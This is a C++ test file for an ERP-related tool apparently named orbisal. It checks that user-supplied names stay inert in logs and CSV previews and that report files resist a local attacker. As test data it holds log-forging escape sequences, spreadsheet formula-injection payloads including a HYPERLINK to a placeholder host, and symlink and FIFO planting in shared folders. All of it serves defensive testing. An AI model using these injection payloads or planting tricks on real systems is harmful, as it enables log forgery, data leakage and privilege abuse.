// What a run shows and writes against a local attacker (see RootSafetyScene.h): names an ERP
// user typed stay inert in the log and the preview's CSV, the preview's files are root's, and
// the wrapper reports only its own run's reason.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <regex>
#include <sstream>

#include "app/RootSafetyScene.h"

namespace orbisal::test {
namespace {

namespace fs = std::filesystem;

// Splits on LF and drops one trailing CR from each line, so CRLF text compares as plain lines. A
// final LF adds no empty line, and text after the last LF is still kept.
std::vector<std::string> Lines(const std::string& text) {
    std::vector<std::string> lines;
    std::istringstream in(text);
    for (std::string line; std::getline(in, line, '\n');) {
        if (!line.empty() && line.back() == '\r') line.pop_back();
        lines.push_back(line);
    }
    return lines;
}

// Starts with one empty field, so an empty line gives {""}. Inside quotes, a doubled quote becomes
// one quote; other quotes switch quoting; only commas outside quotes split. Example: `"a""b",c`
// gives {`a"b`, `c`}.
std::vector<std::string> CsvFields(const std::string& line) {
    std::vector<std::string> fields(1);
    bool quoted = false;
    for (std::size_t i = 0; i < line.size(); ++i) {
        const char c = line[i];
        if (c == '"' && quoted && i + 1 < line.size() && line[i + 1] == '"') {
            fields.back() += '"', ++i;
        } else if (c == '"') {
            quoted = !quoted;
        } else if (c == ',' && !quoted) {
            fields.emplace_back();
        } else {
            fields.back() += c;
        }
    }
    return fields;
}

TEST(RootSafety, NamesFromTheDatabaseStayText) {
    ReplayAll({
        {"names with CR LF and escape sequences",
         [](Scene& s) {
             // The name ends with a CR LF followed by text shaped like the completion line, so a
             // log that wrote it raw would show a second line equal to kCompleted.
             s.Rename("ARTICULOS", 1,
                      "'Tornillo' || ASCII_CHAR(13) || ASCII_CHAR(10) || "
                      "' 3 almacenes fueron procesados.'");
             s.Rename("ALMACENES", 2, "'Norte' || ASCII_CHAR(27) || ']0;x' || ASCII_CHAR(7)");
         },
         1, kCompleted, Shown::Log,
         [](const Scene& s, const ProcessResult&) {
             const std::string log = s.RunLog();
             EXPECT_EQ(log.find('\x1b'), std::string::npos);
             EXPECT_EQ(log.find('\x07'), std::string::npos);
             const auto lines = Lines(log);
             // Exactly one whole line may equal kCompleted; the forged text must stay inside the
             // item's line.
             EXPECT_EQ(std::count(lines.begin(), lines.end(), kCompleted), 1);
             // The CR and LF of the name must each show as '?', keeping the name on its own line.
             EXPECT_NE(log.find(" Articulo: Tornillo?? 3 almacenes fueron procesados.\r\n"),
                       std::string::npos);
             EXPECT_NE(log.find("Norte?]0;x?\r\n"), std::string::npos) << log;
         }},
        {"names a spreadsheet would take for formulas, in the preview's CSV",
         [](Scene& s) {
             // Names that open with '=', '-', '@', and a tab followed by '+': the expected cells
             // below show the first three prefixed with a quote, and the tab and other control
             // characters turned into '?'.
             s.Rename("ARTICULOS", 1, "'=HYPERLINK(\"http://x.invalid/?\"&A1;\"ver\")'");
             s.Rename("ARTICULOS", 4, "'-2+3'");
             s.Rename("ALMACENES", 1, "'@SUM(1+1)'");
             s.Rename("ALMACENES", 2,
                      "ASCII_CHAR(9) || '+1' || ASCII_CHAR(27) || ']0;x' || ASCII_CHAR(13) || "
                      "ASCII_CHAR(10)");
             s.Preview(s.Root());
         },
         0, "", Shown::Stderr,
         [](const Scene& s, const ProcessResult&) {
             const std::string csv = ReadFile(s.Root() + "/acme.csv");
             EXPECT_EQ(csv.find('\x1b'), std::string::npos);
             const auto lines = Lines(csv);
             ASSERT_GT(lines.size(), 3u);
             // The trailing empty alternative lets an empty cell count as a number.
             const std::regex number("-?[0-9]+(\\.[0-9]+)?(E[-+]?[0-9]+)?|");
             std::set<std::string> texts;
             for (std::size_t i = 1; i < lines.size(); ++i) {
                 const auto f = CsvFields(lines[i]);
                 ASSERT_EQ(f.size(), 10u) << lines[i];
                 texts.insert(f[0]), texts.insert(f[2]);
                 // Every column other than 0 and 2 must be a plain number or empty, so a name
                 // cannot spill into those columns through a stray comma or quote.
                 for (std::size_t k : {1, 3, 4, 5, 6, 7, 8, 9})
                     EXPECT_TRUE(std::regex_match(f[k], number)) << lines[i];
             }
             for (const char* cell : {"'=HYPERLINK(\"http://x.invalid/?\"&A1;\"ver\")", "'-2+3",
                                      "'@SUM(1+1)", "?+1?]0;x??", "Tuerca"})
                 EXPECT_EQ(texts.count(cell), 1u) << cell;
             // The page shows the tab of a name, rather than passing it on.
             const std::string page = ReadFile(s.Root() + "/acme.html");
             EXPECT_EQ(page.find("\t+1"), std::string::npos);
             EXPECT_NE(page.find(">?+1?]0;x?\?<"), std::string::npos);
         }},
    });
}

TEST(RootSafety, PreviewFilesAreRoots) {
    ReplayAll({
        {"report names made 0666 by the attacker in a shared folder",
         [](Scene& s) {
             // The sticky, world-writable folder lets the unprivileged user create both report
             // names in it first, mode 0666, holding "del atacante".
             const std::string shared = s.Folder("compartida", 01777);
             AsAttacker([&] {
                 for (const char* file : {"/acme.html", "/acme.csv"}) {
                     WriteFile(shared + file, "del atacante");
                     fs::permissions(shared + file, fs::perms(0666));
                 }
             });
             // ReportFilesOfRoot then requires both files to be root's and 0600, with none of the
             // planted text left in them.
             s.Preview(shared);
         },
         0, "", Shown::Stderr, ReportFilesOfRoot("compartida")},
        // The preview stays root (its files are the administrator's): its engine takes only a
        // lock folder no one else may write in, and a refused run writes nothing.
        {"lock folder the engine's group may write in: the preview ends before any file",
         [](Scene& s) {
             // The database is still root's, so the preview stays root and must refuse a
             // group-writable lock folder before it writes either report.
             s.UseEngineLockFolder(s.Folder("fblock", 0770, EngineGroupGid()));
             s.Preview(s.Folder("informes", 0755));
         },
         1, kLockFolderRefused, Shown::Stderr,
         [](const Scene& s, const ProcessResult&) {
             EXPECT_EQ(ListDir(s.env.Folder() + "/informes"), std::vector<std::string>{});
         }},
        {"new report files in a folder all may read",
         [](Scene& s) { s.Preview(s.Folder("informes", 0755)); }, 0, "", Shown::Stderr,
         ReportFilesOfRoot("informes")},
    });
}

// The wrapper, in a shared log folder where the attacker planted logs that look newer.
void Wrapped(Scene& s) {
    // The wrapper finds the real program through ORBISAL_PROGRAM, and a configuration file that
    // does not exist makes the run fail.
    s.program = "orbisal-run";
    s.environment["ORBISAL_PROGRAM"] = BinPath("orbisal");
    s.args[0] = s.env.Folder() + "/no-existe.conf";
}

TEST(RootSafety, TheWrapperReportsOnlyItsOwnRun) {
    ReplayAll({
        {"logs planted as a link, a FIFO and a file with escapes, all newer",
         [](Scene& s) {
             // A sticky, world-writable log folder lets the unprivileged user plant files named
             // like later runs' logs.
             s.OpenToAll(s.env.LogFolder(), true);
             const std::string dir = s.env.LogFolder();
             AsAttacker([&] {
                 // The link gets no new time: last_write_time follows links and would change the
                 // target, which must stay untouched.
                 Link(s.target, dir + "/calculo_zz.log");
                 // A failed mkfifo throws out of AsAttacker, so a FIFO that was never made cannot
                 // pass unnoticed.
                 if (mkfifo((dir + "/calculo_zy.log").c_str(), 0666) != 0) throw 1;
                 WriteFile(dir + "/calculo_zx.log", "\x1b[2J\x1b]0;x\x07motivo falso\r\n");
                 // Both planted names are dated one hour ahead, so any "newest log" choice that
                 // trusted them would pick one of them.
                 const auto later = fs::file_time_type::clock::now() + std::chrono::hours(1);
                 for (const char* name : {"/calculo_zy.log", "/calculo_zx.log"})
                     fs::last_write_time(dir + name, later);
             });
             Wrapped(s);
         },
         1, "Verifique que el archivo exista en el directorio especificado.", Shown::Stderr,
         [](const Scene&, const ProcessResult& r) {
             EXPECT_EQ(r.Err.find("motivo falso"), std::string::npos) << r.Err;
             EXPECT_EQ(r.Err.find("clave-de-root"), std::string::npos) << r.Err;
             EXPECT_EQ(r.Err.find('\x1b'), std::string::npos) << r.Err;
         }},
        {"a run that fails before its log exists names no older run's reason",
         [](Scene& s) {
             // The old log is dated an hour back, so it is the newest file in the folder once the
             // run writes nothing.
             const std::string old = s.env.LogFolder() + "/calculo_20000101_0000.log";
             WriteFile(old, "motivo viejo\r\n");
             fs::last_write_time(old, fs::file_time_type::clock::now() - std::chrono::hours(1));
             Wrapped(s);
             // One argument too many makes the program refuse before opening any log, so the
             // wrapper has no log of its own to quote.
             s.args.push_back("de sobra");  // the program refuses its arguments: no log
         },
         1, "orbisal: no se completó el cálculo (código 0)\n", Shown::Stderr,
         [](const Scene&, const ProcessResult& r) {
             EXPECT_EQ(r.Err.find("motivo viejo"), std::string::npos) << r.Err;
         }},
    });
}

}  // namespace
}  // namespace orbisal::test
